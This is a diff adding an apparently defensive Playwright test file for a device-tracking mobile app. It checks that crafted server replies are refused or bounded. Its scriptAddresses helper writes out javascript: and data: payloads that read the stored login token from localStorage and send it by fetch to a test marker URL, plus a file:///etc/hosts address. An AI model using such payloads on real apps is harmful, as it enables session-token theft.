@@ -1,0 +1,238 @@
+import { afterEach, describe, expect, test } from 'vitest';
+import type { Browser, BrowserContext, Page } from 'playwright-core';
+import { loggedCalls, openPhone, routes, shot, type Sim, waitForMarkers, waitForRoutes, withSimAndBrowser } from './harness';
+
+// A server that hands the app crafted replies: addresses that would run script in the app's
+// origin or reach into the phone, addresses on other hosts, lists far beyond what was asked,
+// codes that show nothing, a login without a token. The app must refuse or bound each, and
+// nothing may run in its origin.
+
+let sim: Sim;
+let browser: Browser;
+withSimAndBrowser((s, b) => ((sim = s), (browser = b)), { resetEach: true });
+
+const opened: BrowserContext[] = [];
+afterEach(async () => {
+  await Promise.all(opened.splice(0).map((c) => c.close()));
+});
+
+const android = { os: 'android', manufacturer: 'Xiaomi', brand: 'Xiaomi', model: '13' };
+const REFUSED = '链接地址无效，无法打开';
+
+/** A page hit by the sim under "/__sim/h5/marker-…": proof that a crafted script ran. */
+const markerUrl = (name: string) => `${sim.h5Url}/__sim/h5/marker-${name}`;
+
+/** Addresses that would run script: each would read the stored login and report it, and alert. */
+function scriptAddresses(tag: string): Record<string, string> {
+  const steal = `fetch('${markerUrl(tag)}?'+encodeURIComponent(String(parent.localStorage.getItem('CapacitorStorage.userInfoModel'))))`;
+  return {
+    javascript: `javascript:${steal};alert(parent.localStorage.length)//`,
+    data: `data:text/html,<script>${encodeURIComponent(`${steal};parent.alert(1)`)}</script>`,
+    file: 'file:///etc/hosts',
+  };
+}
+
+async function h5Hits(): Promise<Array<{ path: string; query: URLSearchParams }>> {
+  const hits: Array<{ path: string; query: string }> = await (await fetch(`${sim.url}/__sim/h5hits`)).json();
+  return hits.map((h) => ({ path: h.path, query: new URLSearchParams(h.query) }));
+}
+
+/** What the test must never see: an alert, a marker request, or a frame that loaded a crafted page. */
+async function nothingRan(page: Page, dialogs: string[]): Promise<void> {
+  expect(dialogs).toEqual([]);
+  expect((await h5Hits()).filter((h) => h.path.startsWith('/__sim/h5/marker-'))).toEqual([]);
+  for (const frame of page.frames()) {
+    expect(frame.url()).not.toMatch(/^(javascript|data|file):/);
+  }
+}
+
+async function phone(prefs: Record<string, string>) {
+  const opened_ = await openPhone(browser, sim, { prefs: { isFirst: 'false', agreePrivacy: 'true', choiceAgreePrivacy: 'true', ...prefs }, device: android });
+  opened.push(opened_.context);
+  const dialogs: string[] = [];
+  opened_.page.on('dialog', (d) => {
+    dialogs.push(d.message());
+    void d.dismiss();
+  });
+  return { ...opened_, dialogs };
+}
+
+async function loggedIn(account: string) {
+  const login = await sim.control('login', { account, password: '123456' });
+  const p = await phone({ ISLOGIN: 'true', userInfoModel: JSON.stringify(login) });
+  await p.context.grantPermissions(['geolocation']);
+  await p.context.setGeolocation({ latitude: 22.5405, longitude: 114.0545 });
+  await waitForRoutes(p.page, ['/IndexPage']);
+  return { ...p, sid: login.sid as string };
+}
+
+const toasts = (page: Page): Promise<string[]> => page.evaluate(() => (window as any).__app.Toasts.shown);
+
+function node(name: string, func: string, url: string) {
+  return { node_type: 'e_func', info: { name, func, implement_type: 'e_h5', h5_url: url, icon_url: '', available: true } };
+}
+
+function tree(...nodes: unknown[]) {
+  return {
+    errcode: 0,
+    func_tree: { node_type: 'e_dir_unfold', info: { name: 'root', func: 'root', implement_type: 'e_app', h5_url: '', icon_url: '', available: true }, sub_funcs: nodes },
+  };
+}
+
+describe('addresses from the server', () => {
+  test('a crafted address table: the hint page and "前往购买" refuse script addresses, nothing runs in the app', async () => {
+    const bad = scriptAddresses('table');
+    await sim.control('fault', {
+      func: 'GetFuncs',
+      params: { func_dir: 'dir_url' },
+      reply: tree(
+        node('充值提示', 'recharge_hint_url', bad.javascript),
+        node('SIM卡充值', 'sim_url', bad.javascript),
+        node('平台服务续费', 'platform_url', bad.file),
+        node('报警设置', 'alarm_switch_url', bad.data),
+      ),
+    });
+    const { page, dialogs } = await loggedIn('simsolo');
+    await page.waitForFunction(() => (window as any).__app.Application.rechargeHintUrl !== undefined);
+    const simDialog = page.locator('[role=dialog][data-kind="1"]');
+    await simDialog.waitFor();
+    if ((await page.locator('.recharge-hint').getAttribute('data-url'))?.startsWith('javascript:')) {
+      await expect.poll(() => toasts(page)).toContain(REFUSED);
+    }
+    await simDialog.getByRole('button', { name: '前往购买' }).click();
+    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
+    await expect.poll(async () => (await toasts(page)).filter((t) => t === REFUSED).length).toBeGreaterThan(0);
+    await page.waitForTimeout(800);
+    await shot(page, 'hostile-table-purchase');
+    await nothingRan(page, dialogs);
+    // The purchase page never went anywhere with the token.
+    expect((await h5Hits()).filter((h) => h.query.has('sid'))).toEqual([]);
+  });
+
+  test('Mine-tab entries: script and file addresses are refused, a foreign host opens without the token, the service with it', async () => {
+    const bad = scriptAddresses('mine');
+    const foreignHost = sim.h5Url.replace('127.0.0.1', 'localhost');
+    const entries = tree(
+      node('SIM卡充值', 'sim_url', `${sim.h5Url}/__sim/h5/sim_recharge`),
+      node('脚本页', 'common_problem', bad.javascript),
+      node('数据页', 'common_problem', bad.data),
+      node('文件页', 'common_problem', bad.file),
+      node('外站页', 'common_problem', `${foreignHost}/__sim/h5/foreign_page`),
+      node('本站页', 'common_problem', `${sim.h5Url}/__sim/h5/own_page`),
+    );
+    await sim.control('fault', { func: 'GetFuncs', params: { func_type: 'e_profile' }, reply: entries });
+    const { page, dialogs, sid } = await loggedIn('demo');
+    await page.waitForFunction(() => (window as any).__app.Application.simUrl !== undefined);
+    await page.getByRole('tab', { name: '系统' }).click();
+    const row = (name: string) => page.locator('[data-tab="mine"] .mine-row').filter({ hasText: name });
+    await row('本站页').waitFor();
+
+    for (const name of ['脚本页', '数据页', '文件页']) {
+      const before = (await toasts(page)).length;
+      await row(name).click();
+      await expect.poll(async () => (await toasts(page)).slice(before)).toContain(REFUSED);
+      await page.waitForTimeout(300);
+      if ((await routes(page)).includes('WebViewPage')) {
+        await page.locator('[data-route="WebViewPage"]').getByRole('button', { name: '返回' }).dispatchEvent('click');
+        await waitForRoutes(page, ['/IndexPage']);
+      }
+    }
+
+    await row('外站页').click();
+    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
+    await expect.poll(async () => (await h5Hits()).find((h) => h.path === '/__sim/h5/foreign_page')?.query.has('sid')).toBe(false);
+    await page.locator('[data-route="WebViewPage"]').getByRole('button', { name: '返回' }).dispatchEvent('click');
+    await waitForRoutes(page, ['/IndexPage']);
+
+    await row('本站页').click();
+    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
+    await expect.poll(async () => (await h5Hits()).find((h) => h.path === '/__sim/h5/own_page')?.query.get('sid')).toBe(sid);
+    await nothingRan(page, dialogs);
+  });
+
+  test('a page that floods the app with 51 messages: a few bars at most, and none left once it has closed', async () => {
+    const { page } = await loggedIn('demo');
+    await page.evaluate((url) => (window as any).__app.openWebPage('提示', url, ''), `${sim.h5Url}/__sim/h5/flood?toasts=51`);
+    await waitForRoutes(page, ['/IndexPage', 'WebViewPage']);
+    await expect.poll(() => page.evaluate(() => (window as any).__app.SnackBars.shown.length)).toBe(51);
+    expect(await page.evaluate(() => (window as any).__app.SnackBars.waiting().length)).toBeLessThanOrEqual(3);
+    await page.locator('[data-route="WebViewPage"]').getByRole('button', { name: '返回' }).dispatchEvent('click');
+    await waitForRoutes(page, ['/IndexPage']);
+    expect(await page.locator('.snack-bar').count()).toBe(0);
+    expect(await page.evaluate(() => (window as any).__app.SnackBars.waiting())).toEqual([]);
+  });
+});
+
+describe('oversized lists', () => {
+  // Ten positions cycled through; each device its own IMEI, number and name.
+  const devices = Array.from({ length: 10 }, (_, k) => ({
+    imei: 860000000000000 + k * 100_000,
+    simei: `15{i}${k}`,
+    car_number: `设备{i}`,
+    car_image: k,
+    state: 'e_line_on',
+    last_pos: JSON.stringify({ lat: 22540000 + k * 900, lon: 114050000 + k * 700, direction: k * 36 }),
+  }));
+
+  test('10,000 devices for a page of 200: 200 drawn, and the tabs still answer', async () => {
+    await sim.control('fault', { func: 'GetRunInfo', reply: { errcode: 0, is_all: false, items: devices }, grow: { key: 'items', count: 10_000, increment: ['imei'] } });
+    const { page } = await loggedIn('demo');
+    await waitForMarkers(page, 200);
+    await page.getByRole('tab', { name: '系统' }).click();
+    await page.locator('[data-tab="mine"] .mine-row').first().waitFor({ timeout: 3000 });
+    await page.getByRole('tab', { name: '定位' }).click();
+    await page.waitForTimeout(500);
+    await shot(page, 'hostile-10000-devices');
+    // Still 200 after the next refreshes.
+    expect(await page.evaluate(() => [...(window as any).__app.home().markerMap.values()].filter((m: any) => m && !m.isRemoved).length)).toBe(200);
+  });
+
+  test('20,000 notices for 20 asked: at most 20 kept, the page stays light and answers', async () => {
+    const infos = [{ id: '{i}', title: '通知{i}', content: '内容{i}', is_show: true, is_read: false, create_time: 1_700_000_000 }];
+    await sim.control('fault', { func: 'QueryMessage', reply: { errcode: 0, infos, total: 20_000 }, grow: { key: 'infos', count: 20_000, increment: ['create_time'] } });
+    const { page } = await loggedIn('demo');
+    await page.waitForFunction(() => (window as any).__app.home()?.unreadMessageModel?.infos?.length > 0, undefined, { timeout: 15_000 });
+    expect(await page.evaluate(() => (window as any).__app.home().unreadMessageModel.infos.length)).toBeLessThanOrEqual(20);
+    expect(await page.evaluate(() => document.getElementsByTagName('*').length)).toBeLessThan(5000);
+    await page.getByRole('tab', { name: '系统' }).click();
+    await page.locator('[data-tab="mine"] .mine-row').first().waitFor({ timeout: 3000 });
+  });
+});
+
+describe('replies that end a wait or a login', () => {
+  test('"too frequent" on SendModeCode leaves the code button usable', async () => {
+    const { page } = await phone({});
+    await waitForRoutes(page, ['/LoginPage']);
+    await page.getByRole('button', { name: '注册账号' }).click();
+    const register = page.locator('[data-route="RegisterPage"]');
+    const codeButton = register.locator('.sms-code-button');
+    await register.getByLabel('手机号').fill('13800138000');
+    await sim.control('fault', { func: 'SendModeCode', errcode: 0x1004001d, error_message: '请求过于频繁', times: 1 });
+    await codeButton.click();
+    await expect.poll(async () => (await loggedCalls(sim, 'SendModeCode')).length).toBe(1);
+    await expect.poll(() => codeButton.textContent()).toBe('获取验证码');
+    // Only logged: no message for it.
+    expect(await toasts(page)).not.toContain('请求过于频繁');
+    await codeButton.click();
+    await page.getByText('获取验证码成功').waitFor();
+    expect((await loggedCalls(sim, 'SendModeCode')).length).toBe(2);
+  });
+
+  test.each([
+    ['no sid', { errcode: 0, flag: ['e_account_login'], familys: [] }],
+    ['a null sid', { errcode: 0, sid: null, flag: ['e_account_login'], familys: [] }],
+    ['a text "0" errcode', { errcode: '0', sid: 'abc', flag: ['e_account_login'], familys: [] }],
+  ])('a Login reply with %s does not log in', async (_, reply) => {
+    await sim.control('fault', { func: 'Login', reply });
+    const { page } = await phone({});
+    await waitForRoutes(page, ['/LoginPage']);
+    await page.getByLabel('账号', { exact: true }).fill('demo');
+    await page.getByLabel('密码', { exact: true }).fill('123456');
+    await page.getByRole('button', { name: '登 录' }).click();
+    await expect.poll(() => toasts(page)).toContain('服务器数据异常，请稍后重试');
+    await page.waitForTimeout(500);
+    expect(await routes(page)).toEqual(['/LoginPage']);
+    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.ISLOGIN'))).not.toBe('true');
+    expect(await page.evaluate(() => (window as any).__app.Application.getLoginModel().sid)).toBeUndefined();
+  });
+});
